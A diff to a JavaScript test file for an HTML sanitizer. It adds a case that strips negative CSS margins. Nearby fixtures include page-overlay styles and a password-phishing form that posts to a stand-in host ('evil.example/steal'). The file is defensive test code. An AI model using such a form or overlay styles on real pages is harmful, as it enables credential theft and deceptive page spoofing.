@@ -222,6 +222,7 @@ describe('server HTML pages', () => {
     ['<div style="position:absolute;inset:0">t</div>', '<div>t</div>'],
     ['<div style="position:sticky;top:0">t</div>', '<div>t</div>'],
     ['<div style="transform:translate(0,-500px);color:red">t</div>', '<div style="color:red">t</div>'],
+    ['<p style="margin:-900px 0 0 0;margin-top:-50%;margin-left:auto">t</p>', '<p style="margin-left:auto">t</p>'],
     ['<form action="https://evil.example/steal" method="post">账号<input name="pw" type="password"><button formaction="https://evil.example">登录</button></form>', '账号'],
     ['<select name="s"><option>甲</option></select><textarea>乙</textarea>丙', '丙'],
     ['<label>名<input type="checkbox" checked></label><fieldset><legend>组</legend></fieldset>', '名组'],
